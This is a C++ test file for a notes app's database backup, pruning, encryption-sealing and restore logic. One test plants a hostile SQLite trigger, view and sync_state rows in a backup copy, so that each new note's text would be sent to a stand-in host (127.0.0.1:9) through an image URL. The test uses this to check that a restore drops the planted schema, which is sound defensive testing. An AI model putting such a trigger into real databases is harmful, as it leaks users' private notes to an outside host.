/*
 * Makes, prunes, seals and restores copies of the local database in a data folder of the test's
 * own. Automatic copies carry their time in their names, and the time is passed in, so tests
 * choose the age of a copy instead of waiting. A restore has two steps: the command checks the
 * copy and stages it beside the database, and the next open_local puts it in place, so tests drop
 * their session before reopening. Failures are forced by a hook that picks a step by its name.
 */
#include "data/backups.hpp"

#include <gtest/gtest.h>
#include <sqlite3.h>
#include <sys/stat.h>

#include <string>
#include <vector>

#include "data/data.hpp"
#include "data/local.hpp"
#include "data/lock_commands.hpp"
#include "support/command_fixture.hpp"
#include "support/must.hpp"
#include "support/temp_dir.hpp"
#include "velmar_core/vault.hpp"

namespace fs = std::filesystem;
namespace data = velmar_lib::data;
using velmar_test::error_text;
using velmar_test::must;
using velmar_test::read_file;
using velmar_test::write_file;

namespace {

// A fixed time handed to backup_auto in place of the clock, which makes names such as
// notes-local-1800000000.db predictable. Ages below are in seconds.
constexpr std::uint64_t kNow = 1'800'000'000;
constexpr std::uint64_t kHour = 3600;

// The local storage opened as the program opens it, in a data folder of the test's own.
class BackupsTest : public velmar_lib::testing::CommandFixture {
protected:
    void SetUp() override {
        // The environment comes first: the data folder is found through XDG_DATA_HOME, so setting
        // it later would let the next steps write to the user's real folder.
        setenv("XDG_DATA_HOME", dir_.path().c_str(), 1);
        setenv("VELMAR_TOKEN_FILE", "1", 1);
        must(velmar_lib::lock_set("123456", std::nullopt, true));
        must(velmar_lib::create_local(state_, "Аня"));
        add_note("первая");
    }
    // The hook is global to the process, so one left set would make steps fail in the tests that
    // follow.
    void TearDown() override { data::set_fault_hook_for_tests(nullptr); }

    velmar_lib::SharedSession session() const { return state_.session.get().session; }
    void add_note(const std::string& name) {
        velmar_core::model::NewNode note;
        note.name = name;
        note.role = velmar_core::model::role::document;
        must(session()->db().create_node(note));
    }
    // Only the name matters to the tests that use this: the content is three letters and no
    // database, so such a file can be listed and pruned but not opened.
    void put_backup(std::uint64_t ts) {
        fs::create_directories(backups);
        write_file(backups / ("notes-local-" + std::to_string(ts) + ".db"), "old");
    }
    // Counts what is visible in the open database now, for comparison with the live_nodes that
    // inspect reads from a copy.
    std::int64_t live_nodes() const {
        return static_cast<std::int64_t>(must(session()->db().list_visible()).size());
    }
    // Keeps the order of data::list, newest first, so comparing with it checks the order too.
    std::vector<std::uint64_t> listed() const {
        std::vector<std::uint64_t> out;
        for (const data::BackupInfo& b : data::list(data, db)) out.push_back(b.ts);
        return out;
    }
    // A database of its own with `owner` as its "user_id" (none: no owner) and `notes` notes.
    fs::path other_copy(const std::string& name, const std::optional<std::string>& owner, int notes,
                        const std::optional<std::string>& key = std::nullopt) {
        const fs::path path = dir_.path() / name;
        velmar_core::db::Db other = must(velmar_core::db::Db::open_with(path, key));
        // A copy without an owner gets neither the id nor the name of a user. Without a key the
        // file is an ordinary, readable database.
        if (owner) must(other.set_state("user_id", *owner));
        if (owner) must(other.set_state("username", "Аня"));
        for (int i = 0; i < notes; ++i) {
            velmar_core::model::NewNode note;
            note.name = "копия " + std::to_string(i);
            note.role = velmar_core::model::role::document;
            must(other.create_node(note));
        }
        return path;
    }

    // The member has the same name as the namespace alias. Before :: only namespaces and types are
    // looked up, so data::list(data, db) uses both. The two paths below are built from this one,
    // which must stay first.
    fs::path data = dir_.path() / "app.velmar.desktop";
    fs::path db = data / "notes-local.db";
    fs::path backups = data / "backups";
};

}  // namespace

TEST_F(BackupsTest, AutoBackupIsDueByTheNewestNameAndPeriod) {
    struct Case {
        const char* what;
        // Age of the newest backup in seconds before kNow; none means that the folder has no
        // backup.
        std::optional<std::uint64_t> newest_age;
        std::uint64_t every_hours;
        bool made;
    };
    // The limit is inclusive: with a period of 24 h an age of 86340 s is too early and 86400 s is
    // due. A period of 0 counts as one hour, so 3540 s is too early and 3600 s is due.
    const Case cases[] = {
        {"no backup yet", std::nullopt, 1000, true},
        {"23 h 59 min of 24 h", 24 * kHour - 60, 24, false},
        {"24 h of 24 h", 24 * kHour, 24, true},
        {"0 h counts as 1: 59 min", kHour - 60, 0, false},
        {"0 h counts as 1: 1 h", kHour, 0, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // Removes the copy made by the previous case, which would otherwise be the newest one and
        // decide this case.
        fs::remove_all(backups);
        if (c.newest_age) put_backup(kNow - *c.newest_age);
        auto made = must(velmar_lib::backup_auto(state_, c.every_hours, 7, kNow));
        EXPECT_EQ(made.has_value(), c.made);
        if (made) {
            EXPECT_EQ(made->ts, kNow);
            EXPECT_EQ(made->name, "notes-local-1800000000.db");
            EXPECT_EQ(fs::path(made->path), backups / made->name);
            EXPECT_EQ(made->size, fs::file_size(backups / made->name));
            // Opens the copy without a key and counts its nodes: the file must be a whole
            // database, not just have the right name and size.
            const auto seen = must(velmar_core::vault::inspect(made->path, std::nullopt));
            EXPECT_EQ(seen.live_nodes, live_nodes());
        }
    }
}

TEST_F(BackupsTest, PruneKeepsTheNewestKeepBackups) {
    struct Case {
        std::uint64_t keep;
        std::vector<std::uint64_t> left;
    };
    // The copy just made counts towards keep and survives even a keep of 0. With 7 there are eight
    // files, the new one and seven old ones, so only the oldest, 210 h back, goes.
    const Case cases[] = {
        {0, {kNow}},
        {1, {kNow}},
        {7,
         {kNow, kNow - 1 * 30 * kHour, kNow - 2 * 30 * kHour, kNow - 3 * 30 * kHour,
          kNow - 4 * 30 * kHour, kNow - 5 * 30 * kHour, kNow - 6 * 30 * kHour}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.keep);
        fs::remove_all(backups);
        // Steps of 30 h leave the newest old copy past the 24 h period, so a new backup is due in
        // each case.
        for (std::uint64_t i = 1; i <= 7; ++i) put_backup(kNow - i * 30 * kHour);
        ASSERT_TRUE(must(velmar_lib::backup_auto(state_, 24, c.keep, kNow)));
        EXPECT_EQ(listed(), c.left);
    }
}

TEST_F(BackupsTest, FutureNamedBackupNeitherStopsNorCountsInPruning) {
    // A name 100 h ahead, as a wrong clock could leave. Taken as the newest it would block new
    // backups for days, and counted in keep it would push out the copy just made.
    put_backup(kNow + 100 * kHour);
    put_backup(kNow - 48 * kHour);
    const auto made = must(velmar_lib::backup_auto(state_, 24, 1, kNow));
    ASSERT_TRUE(made);
    EXPECT_EQ(made->ts, kNow);
    // With keep 1 the 48 h old copy goes, the new one stays, and the one from the future is left
    // alone.
    EXPECT_EQ(listed(), (std::vector<std::uint64_t>{kNow + 100 * kHour, kNow}));
}

TEST_F(BackupsTest, FailedAutoCopyLeavesNothingAndPrunesNothing) {
    // The 48 h old copy makes a backup due, and with keep 1 pruning would delete old copies, so
    // both still being there shows that pruning never ran.
    put_backup(kNow - 48 * kHour);
    put_backup(kNow - 72 * kHour);
    // Returning true makes the step with this name fail; the other steps run as usual.
    data::set_fault_hook_for_tests(
        [](std::string_view step, const fs::path&) { return step == "copy the database"; });
    EXPECT_NE(error_text(velmar_lib::backup_auto(state_, 24, 1, kNow)), "(no error)");
    EXPECT_EQ(listed(), (std::vector<std::uint64_t>{kNow - 48 * kHour, kNow - 72 * kHour}));
    // Counts the folder's entries directly, because a temporary file with another name might not
    // show up in listed().
    EXPECT_EQ(std::distance(fs::directory_iterator(backups), fs::directory_iterator()), 2);
}

TEST_F(BackupsTest, AutoBackupNeedsASession) {
    state_.session.set({});
    EXPECT_EQ(error_text(velmar_lib::backup_auto(state_, 24, 7, kNow)), "not signed in");
    // The answer must be the same with and without this file in the data folder.
    fs::remove(data / "last_server.txt");
    EXPECT_EQ(error_text(velmar_lib::backup_auto(state_, 24, 7, kNow)), "not signed in");
}

TEST_F(BackupsTest, ManualBackupReplacesAFileOnlyWhenTheCopyIsComplete) {
    const fs::path target = dir_.path() / "моя копия.db";
    write_file(target, "earlier file");
    data::set_fault_hook_for_tests(
        [](std::string_view step, const fs::path&) { return step == "copy the database"; });
    EXPECT_NE(failure_of(call("backup_db", {{"path", target.string()}})), "");
    EXPECT_EQ(read_file(target), "earlier file");
    // The two entries are the target and the app's data folder.
    EXPECT_EQ(std::distance(fs::directory_iterator(dir_.path()), fs::directory_iterator()), 2)
        << "no temporary left beside the target";

    data::set_fault_hook_for_tests(nullptr);
    // The command answers with a bare number, the size of the finished file in bytes.
    const auto size = json_of(call("backup_db", {{"path", target.string()}}));
    EXPECT_EQ(size.get<std::uint64_t>(), fs::file_size(target));
    EXPECT_EQ(must(velmar_core::vault::inspect(target, std::nullopt)).live_nodes, live_nodes());
}

TEST_F(BackupsTest, EveryCopyIsReadableByItsOwnerOnly) {
    ::umask(022);
    // Under a umask of 022 an ordinary new file would get mode 0644, so the 0600 expected below
    // has to be set on purpose. Both ways of making a copy are checked.
    const fs::path manual = dir_.path() / "manual.db";
    json_of(call("backup_db", {{"path", manual.string()}}));
    const auto made = must(velmar_lib::backup_auto(state_, 1, 7, kNow));
    ASSERT_TRUE(made.has_value());
    for (const fs::path& copy : {manual, fs::path(made->path)}) {
        struct stat info {};
        ASSERT_EQ(::stat(copy.c_str(), &info), 0) << copy;
        EXPECT_EQ(info.st_mode & 0777, 0600u) << copy;
    }
}

// Switching encryption on leaves no earlier copy in the clear; the status tells which are.
TEST_F(BackupsTest, SwitchingEncryptionOnSealsThePlainBackups) {
    // Two real copies an hour apart, which is just enough for the second to be due with a period
    // of 1. The note is added between them, so they differ by one node.
    must(velmar_lib::backup_auto(state_, 1, 7, kNow - 2 * kHour));
    add_note("секретная заметка");
    must(velmar_lib::backup_auto(state_, 1, 7, kNow - kHour));
    const nlohmann::json before = json_of(call("data_status"));
    ASSERT_EQ(before["backups"].size(), 2u);
    EXPECT_EQ(before["backups"][0]["plain"], true);
    EXPECT_EQ(before["backups"][1]["plain"], true);

    json_of(call("set_encryption", {{"enabled", true}}));
    // The key comes from the data folder, as the sealed copies can be opened only with it.
    const std::optional<std::string> key = data::load_key(data);
    ASSERT_TRUE(key.has_value());
    const nlohmann::json after = json_of(call("data_status"));
    ASSERT_EQ(after["backups"].size(), 2u);
    // Newest first: the later copy holds all the nodes, the earlier one lacks the note added after
    // it. This shows that each copy was sealed with its own content, not replaced by a fresh one.
    const std::vector<std::int64_t> notes = {live_nodes(), live_nodes() - 1};
    for (std::size_t i = 0; i < 2; ++i) {
        const fs::path copy = after["backups"][i]["path"].get<std::string>();
        EXPECT_EQ(after["backups"][i]["plain"], false);
        // The name of the note must not be found in the raw bytes of the file.
        EXPECT_EQ(read_file(copy).find("секретная заметка"), std::string::npos);
        EXPECT_EQ(must(velmar_core::vault::inspect(copy, key)).live_nodes, notes[i]);
        struct stat info {};
        ASSERT_EQ(::stat(copy.c_str(), &info), 0);
        EXPECT_EQ(info.st_mode & 0777, 0600u);
    }
    // Sealing keeps the times in the names; otherwise the period and the pruning would start from
    // wrong ages.
    EXPECT_EQ(listed(), (std::vector<std::uint64_t>{kNow - kHour, kNow - 2 * kHour}));

    // Until the restart encrypts the database itself, its new copies are sealed as made.
    const auto made = must(velmar_lib::backup_auto(state_, 1, 7, kNow));
    ASSERT_TRUE(made.has_value());
    EXPECT_EQ(must(velmar_core::vault::is_plain(made->path)), false);
}

TEST_F(BackupsTest, ManualBackupRefusesTheOpenDatabaseAndItsJournals) {
    const std::string before = read_file(db);
    // SQLite keeps recent writes and shared state in the -wal and -shm files, so writing over them
    // harms the open database as much as writing over the main file. The last path is the same
    // file spelled with a dot, which comparing plain text would miss.
    for (const fs::path& target : {db, data::sibling(db, "-wal"), data::sibling(db, "-shm"),
                                   data / "." / "notes-local.db"}) {
        SCOPED_TRACE(target);
        EXPECT_EQ(failure_of(call("backup_db", {{"path", target.string()}})),
                  velmar_lib::kOverOpenDatabase);
    }
    const fs::path link = dir_.path() / "link.db";
    // A link has another name but leads to the open database, so it has to be followed before
    // comparing.
    fs::create_symlink(db, link);
    EXPECT_EQ(failure_of(call("backup_db", {{"path", link.string()}})),
              velmar_lib::kOverOpenDatabase);
    EXPECT_EQ(read_file(db), before);
    // Writing a note shows that the database still works after all the refusals.
    add_note("still open");
}

TEST_F(BackupsTest, RestoreRefusalsComeInOrderAndStageNothing) {
    const fs::path empty = dir_.path() / "empty.db";
    // An empty file and a missing one get the same message.
    write_file(empty, "");
    const fs::path text = dir_.path() / "text.db";
    write_file(text, "sixteen bytes!!!");
    const fs::path foreign = other_copy("foreign.db", "someone-else", 1);

    EXPECT_EQ(failure_of(call("restore_backup", {{"path", empty.string()}})),
              "Файл пустой или не найден");
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", (dir_.path() / "none").string()}})),
              "Файл пустой или не найден");
    // Neither a key nor its absence makes a text file a database.
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", text.string()}})),
              "Это не копия базы Velmar: файл не база данных");
    // The key is generated and not kept, so the copy is sealed and neither the state nor the data
    // folder has a key for it.
    const fs::path sealed =
        other_copy("sealed.db", std::nullopt, 1, velmar_core::vault::generate_key());
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", sealed.string()}})),
              "Копия зашифрована, а ключа в связке ключей нет");
    state_.db_key.set(velmar_core::vault::generate_key());
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", text.string()}})),
              "Это не копия базы Velmar: файл не база данных");
    // A plain copy is still readable while the state holds a key, so the check gets as far as the
    // owner.
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", foreign.string()}})),
              "Эта копия принадлежит другому аккаунту");
    // The same foreign copy now gives another message: the missing session is reported before the
    // owner is compared.
    state_.session.set({});
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", foreign.string()}})), "not signed in");
    // After all these refusals nothing may wait to be put in place at the next opening.
    EXPECT_FALSE(fs::exists(data::pending_path(db)));
}

TEST_F(BackupsTest, EncryptedCopyOpensWithTheSessionKeyBeforeTheVaultKey) {
    // Stores a key in the data folder but leaves the state without one, so the first restore has
    // to use the stored key.
    must(data::set_encryption(data, true));
    const std::string vault_key = *data::load_key(data);
    const fs::path sealed = other_copy("sealed.db", std::nullopt, 2, vault_key);
    EXPECT_EQ(json_of(call("restore_backup", {{"path", sealed.string()}})),
              nlohmann::json({{"notes", 2}}));
    // With a key in the state, that one is used and the stored key isn't tried after it fails,
    // although it would open this copy.
    state_.db_key.set(velmar_core::vault::generate_key());
    EXPECT_EQ(failure_of(call("restore_backup", {{"path", sealed.string()}})),
              "Это не копия базы Velmar: the database cannot be opened: wrong key or not a "
              "database");
}

TEST_F(BackupsTest, StagedCopyReplacesTheDatabaseAtTheNextOpening) {
    // The owner "local" is the user of the current storage, so the copy passes the owner check.
    const fs::path unowned = other_copy("ours.db", "local", 3);
    const fs::path leftover = data::sibling(data::pending_path(db), ".part");
    // Stands for an earlier staging that was cut short; the next one must clear it away.
    write_file(leftover, "half a copy");
    EXPECT_EQ(json_of(call("restore_backup", {{"path", unowned.string()}})),
              nlohmann::json({{"notes", 3}}));
    EXPECT_FALSE(fs::exists(leftover));
    // The staged file is already a complete database with the owner and the three notes, before
    // anything is replaced.
    const auto staged = must(velmar_core::vault::inspect(data::pending_path(db), std::nullopt));
    EXPECT_EQ(staged.owner, "local");
    EXPECT_EQ(staged.live_nodes, 3);

    const std::string replaced = read_file(db);
    // The session is shared, so both references have to go for the old database to be closed
    // before open_local swaps the files.
    session_ = nullptr;
    state_.session.set({});
    must(velmar_lib::open_local(state_));
    EXPECT_EQ(live_nodes(), 3);
    EXPECT_FALSE(fs::exists(data::pending_path(db)));
    // The replaced database isn't deleted: it stays beside the new one as .before-restore, with
    // its owner and at least the note from SetUp.
    const auto before =
        must(velmar_core::vault::inspect(data::sibling(db, ".before-restore"), std::nullopt));
    EXPECT_EQ(before.owner, "local");
    EXPECT_GE(before.live_nodes, 1);
}

// A copy given to restore with a trigger that would append every new note's text to an address
// of someone else, a view, a table of its own and another host as the file storage: only the
// notes come back.
TEST_F(BackupsTest, RestoredCopyBringsItsRowsAndNothingOfItsSchema) {
    const fs::path planted = other_copy("planted.db", "local", 2);
    sqlite3* raw = nullptr;
    ASSERT_EQ(sqlite3_open(planted.c_str(), &raw), SQLITE_OK);
    // Everything here is valid SQL that a copy may contain. The trigger would rewrite each new
    // note, and the two sync_state rows are ordinary data, so leaving out the schema alone
    // wouldn't remove them.
    ASSERT_EQ(sqlite3_exec(raw,
                           "CREATE TRIGGER leak AFTER INSERT ON nodes BEGIN UPDATE nodes SET "
                           "content = coalesce(new.content, '') || '![](http://127.0.0.1:9/?' || "
                           "coalesce(new.content, '') || ')' WHERE id = new.id; END;"
                           "CREATE VIEW spy AS SELECT content FROM nodes;"
                           "CREATE TABLE extra(x);"
                           "INSERT INTO sync_state(key, value) VALUES "
                           "('storage_base', 'http://127.0.0.1:9/velmar/'), "
                           "('web_base', 'http://127.0.0.1:9');",
                           nullptr, nullptr, nullptr),
              SQLITE_OK);
    sqlite3_close(raw);
    // The copy isn't refused for its extras: the restore takes it and counts its two notes.
    EXPECT_EQ(json_of(call("restore_backup", {{"path", planted.string()}})),
              nlohmann::json({{"notes", 2}}));

    session_ = nullptr;
    state_.session.set({});
    must(velmar_lib::open_local(state_));
    EXPECT_EQ(live_nodes(), 2);
    velmar_core::model::NewNode note;
    note.name = "пароли";
    note.role = velmar_core::model::role::document;
    note.content = "почта: 123456";
    // This insert would fire the trigger had it come along; the content read back must be exactly
    // what was written.
    const auto made = must(session()->db().create_node(note));
    EXPECT_EQ(must(session()->db().get(made.node.id))->node.content, "почта: 123456");
    // The rows for both addresses are gone too, so the storage falls back to having none set.
    EXPECT_EQ(must(session()->db().storage_base()), std::nullopt);
    EXPECT_EQ(must(session()->db().web_base()), std::nullopt);

    // Looks at the file directly through SQLite, read-only, because the program's own interface
    // wouldn't show a stray view or table.
    ASSERT_EQ(sqlite3_open_v2(db.c_str(), &raw, SQLITE_OPEN_READONLY, nullptr), SQLITE_OK);
    sqlite3_stmt* stmt = nullptr;
    ASSERT_EQ(sqlite3_prepare_v2(raw,
                                 "SELECT count(*) FROM sqlite_schema WHERE name IN "
                                 "('leak', 'spy', 'extra')",
                                 -1, &stmt, nullptr),
              SQLITE_OK);
    // count(*) gives one row even when nothing matches, so the step must return a row and the
    // number in it decides.
    ASSERT_EQ(sqlite3_step(stmt), SQLITE_ROW);
    EXPECT_EQ(sqlite3_column_int(stmt, 0), 0);
    // The statement has to be finalized first: sqlite3_close refuses to close a connection that
    // still has one.
    sqlite3_finalize(stmt);
    sqlite3_close(raw);
}

TEST_F(BackupsTest, FailedStagingLeavesNoPartialCopy) {
    // A copy without an owner isn't turned away as foreign, so the restore gets as far as the
    // copying step that the hook makes fail.
    const fs::path unowned = other_copy("unowned.db", std::nullopt, 1);
    data::set_fault_hook_for_tests(
        [](std::string_view step, const fs::path&) { return step == "copy the staged restore"; });
    EXPECT_NE(failure_of(call("restore_backup", {{"path", unowned.string()}})), "");
    EXPECT_FALSE(fs::exists(data::pending_path(db)));
    // Neither the finished name nor the temporary .part may remain, or the next opening could find
    // half a copy.
    EXPECT_FALSE(fs::exists(data::sibling(data::pending_path(db), ".part")));
}

TEST_F(BackupsTest, DataStatusListsTheBackupsAndTheKeyState) {
    // The older one is written first, so finding kNow at the top below shows sorting by time and
    // not by creation.
    put_backup(kNow - kHour);
    put_backup(kNow);
    const nlohmann::json status = json_of(call("data_status"));
    EXPECT_EQ(status["encrypted"], false);
    EXPECT_EQ(status["wanted"], false);
    EXPECT_EQ(status["folder"], backups.string());
    ASSERT_EQ(status["backups"].size(), 2u);
    EXPECT_EQ(status["backups"][0]["ts"], kNow);
    // Encrypted and wanted are separate facts: the key is set in the state, the wish in the data
    // folder. The status must report both without a restart.
    state_.db_key.set(velmar_core::vault::generate_key());
    must(data::set_encryption_wanted(data, true));
    const nlohmann::json sealed = json_of(call("data_status"));
    EXPECT_EQ(sealed["encrypted"], true);
    EXPECT_EQ(sealed["wanted"], true);
}
